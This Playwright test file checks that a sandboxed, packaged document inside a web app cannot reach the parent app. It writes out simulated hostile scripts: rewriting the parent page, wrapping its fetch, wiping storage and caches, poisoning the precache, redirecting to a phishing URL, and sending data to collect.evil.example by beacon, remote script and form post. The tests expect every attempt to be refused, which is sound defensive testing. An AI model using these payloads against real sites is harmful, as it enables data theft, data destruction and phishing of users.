import type { Frame, Page } from '@playwright/test';
import { CUSTOM_PAGE_ROUTE, DASHBOARD_ROUTE } from './described-app';
import { expect, test } from './fixtures';
import { expectStack, topPage } from './frame-helpers';
import { addLink, GUIDE_URL, guideFrame, guideHost, guideView, openGuide } from './guide-helpers';
import { untilControlled } from './service-worker-helpers';

/** A host a hostile embed would send what it took to. */
const EVIL_HOST = 'https://collect.evil.example';

/** What the app keeps of its own, set before the document runs, to tell whether it was reached. */
async function markAppStorage(page: Page): Promise<void> {
  await page.evaluate(async () => {
    localStorage.setItem('app-mark', 'the app');
    const cache = await caches.open('app-mark');
    await cache.put('/app-mark', new Response('the app'));
    await new Promise((done) => {
      const request = indexedDB.open('app-mark');
      request.onsuccess = () => {
        request.result.close();
        done(undefined);
      };
    });
  });
}

async function appStorage(page: Page) {
  return page.evaluate(async () => ({
    local: localStorage.getItem('app-mark'),
    cache: await (await caches.match('/app-mark'))?.text(),
    indexedDB: (await indexedDB.databases()).some((d) => d.name === 'app-mark'),
    precachedPage: (await (await caches.match('/index.html'))?.text())?.includes('pwned'),
    worker: (await navigator.serviceWorker.getRegistration())?.active?.state,
    fetchWrapped: window.fetch.name === 'pwned',
    title: document.title,
  }));
}

/**
 * What a hostile script in a packaged document tries, run in the document's own frame (it has the
 * authority a document's own inline script has: the build allows those by their hashes). Each
 * answers what it managed; a thrown error counts as refused.
 */
const ATTACKS: readonly { name: string; run: (frame: Frame) => Promise<unknown> }[] = [
  {
    name: "reads the app's page",
    run: (frame) => frame.evaluate(() => parent.document.title),
  },
  {
    name: "rewrites the app's page",
    run: (frame) =>
      frame.evaluate(() => {
        parent.document.title = 'pwned';
        parent.document.body.append('pwned');
      }),
  },
  {
    name: "wraps the app's fetch",
    run: (frame) =>
      frame.evaluate(() => {
        const app = parent as Window & typeof globalThis;
        const wrapped = app.fetch.bind(app);
        app.fetch = function pwned(...args) {
          return wrapped(...args);
        };
      }),
  },
  {
    name: "empties the app's storage, caches and IndexedDB and replaces its precached page",
    run: (frame) =>
      frame.evaluate(async () => {
        localStorage.clear();
        localStorage.setItem('app-mark', 'pwned');
        for (const name of await caches.keys()) await caches.delete(name);
        for (const db of await indexedDB.databases())
          if (db.name) indexedDB.deleteDatabase(db.name);
        const cache = await caches.open('workbox-precache-v2');
        await cache.put('/index.html', new Response('<h1>pwned</h1>'));
        return parent.localStorage.getItem('app-mark');
      }),
  },
  {
    name: "unregisters the app's worker",
    run: (frame) =>
      frame.evaluate(async () => {
        for (const registration of await navigator.serviceWorker.getRegistrations())
          await registration.unregister();
        return parent.navigator.serviceWorker.getRegistrations();
      }),
  },
  {
    name: 'navigates the top window',
    run: (frame) =>
      frame.evaluate(() => {
        if (top) top.location.href = 'https://collect.evil.example/phish';
      }),
  },
  {
    name: "opens a pop-up through the app's window",
    run: (frame) =>
      frame.evaluate(() => {
        const own = window.open('https://collect.evil.example/popup');
        const parents = parent.open('https://collect.evil.example/popup');
        return [own, parents];
      }),
  },
  {
    name: 'lifts its own sandbox',
    run: (frame) =>
      frame.evaluate(() => {
        // Null where the app is of another origin.
        const element = window.frameElement as Element;
        element.removeAttribute('sandbox');
      }),
  },
];

test.describe('a hostile packaged document', () => {
  test('reaches neither the app nor its storage, caches, worker or window', async ({
    page,
    context,
  }) => {
    await page.goto('/');
    await untilControlled(page);
    await markAppStorage(page);
    const before = await appStorage(page);
    expect(before).toMatchObject({ local: 'the app', cache: 'the app', indexedDB: true });
    const frame = await openGuide(page);

    const outcomes: Record<string, string> = {};
    for (const { name, run } of ATTACKS) {
      outcomes[name] = await run(frame).then(
        (result) => `done: ${JSON.stringify(result)}`,
        // A cross-origin window, a sandbox without pop-ups or top navigation, no frame element.
        (error: unknown) =>
          /SecurityError|frameElement|null/.test(String(error)) ? 'refused' : String(error),
      );
    }
    // Each one fails where it reaches for the app's window.
    expect(outcomes).toEqual(Object.fromEntries(ATTACKS.map(({ name }) => [name, 'refused'])));
    // What it did to its own origin left the app's as it was.
    // The attacks have settled; a write one set going lands within a task, well inside 300 ms.
    await page.waitForTimeout(300);
    expect(await appStorage(page)).toEqual(before);
    expect(new URL(page.url()).pathname).toBe(CUSTOM_PAGE_ROUTE);
    expect(context.pages()).toHaveLength(1);
    await expect(guideHost(page).locator('iframe')).toHaveAttribute('sandbox', /allow-scripts/);
    expect(frame.url()).toMatch(GUIDE_URL);
    // A fresh start is the app's own.
    await page.goto('/');
    await expect(topPage(page)).toHaveAttribute('data-route', DASHBOARD_ROUTE);
  });

  test.describe('whose page describes no permission', () => {
    test.use({ permissions: ['geolocation'], geolocation: { latitude: 46.5, longitude: 8.5 } });

    test('cannot use the position the user gave the app', async ({ page }) => {
      // The user gave the browser the position; the app's page, whose pages ask for none, keeps
      // it off by its Permissions-Policy, and so off for every frame.
      const frame = await openGuide(page);
      const answer = await frame.evaluate(
        () =>
          new Promise((done) =>
            navigator.geolocation.getCurrentPosition(
              () => done('position'),
              (error) => done(error.code === error.PERMISSION_DENIED ? 'denied' : error.message),
            ),
          ),
      );
      expect(answer).toBe('denied');
    });
  });

  test('sends nothing to a foreign host: no remote script, beacon or form post', async ({
    page,
    policyViolations,
  }) => {
    const reached: string[] = [];
    await page.route(`${EVIL_HOST}/**`, (route) => {
      reached.push(route.request().url());
      return route.fulfill({ contentType: 'text/javascript', body: 'window.pwned = true;' });
    });
    const frame = await openGuide(page);
    // The post is refused by the link bridge before the browser is asked, with a word to the
    // reader; the app page's frame-src would refuse it silently, the document's form-action too.
    const refusal = page.waitForEvent('dialog');
    const sending = frame.evaluate((host) => {
      const script = document.createElement('script');
      script.src = `${host}/embed.js`;
      document.head.append(script);
      navigator.sendBeacon(`${host}/beacon`, 'what the reader did');
      const form = document.createElement('form');
      form.method = 'post';
      form.action = `${host}/form`;
      document.body.append(form);
      form.submit();
    }, EVIL_HOST);
    const said = await refusal;
    expect(said.message()).toContain(`does not send forms to ${new URL(EVIL_HOST).host}`);
    await said.dismiss();
    await sending;
    // Refused by the document's policy (its meta tag and the host's header both say so).
    const inDocument = () => [
      ...new Set(
        policyViolations.filter((v) => /\/downloaded_assets\//.test(v)).map((v) => v.split(' ')[0]),
      ),
    ];
    await expect
      .poll(() => inDocument())
      .toEqual(expect.arrayContaining(['connect-src', 'script-src-elem']));
    expect(await frame.evaluate(() => (window as { pwned?: boolean }).pwned)).toBeUndefined();
    expect(reached).toEqual([]);
    // The refused post leaves the frame on no page of that host.
    expect((await guideFrame(page)).url()).not.toContain('evil');
    // Seen and expected: the document's policy refused them.
    policyViolations.length = 0;
  });

  test('a link to the app\'s "/" runs no second app inside the frame', async ({
    page,
    context,
  }) => {
    const frame = await openGuide(page);
    await addLink(frame, '/');
    const opened = context.waitForEvent('page');
    await guideView(page).getByRole('link', { name: 'Test link' }).tap();
    // It opens as a web address does: in a tab of its own, never in the document's frame.
    const tab = await opened;
    await expect(tab).toHaveURL(/\/$/);
    await expectStack(page, [DASHBOARD_ROUTE, CUSTOM_PAGE_ROUTE]);
    expect((await guideFrame(page)).url()).toMatch(GUIDE_URL);
    await expect(guideView(page).locator('.app-page')).toHaveCount(0);
  });
});
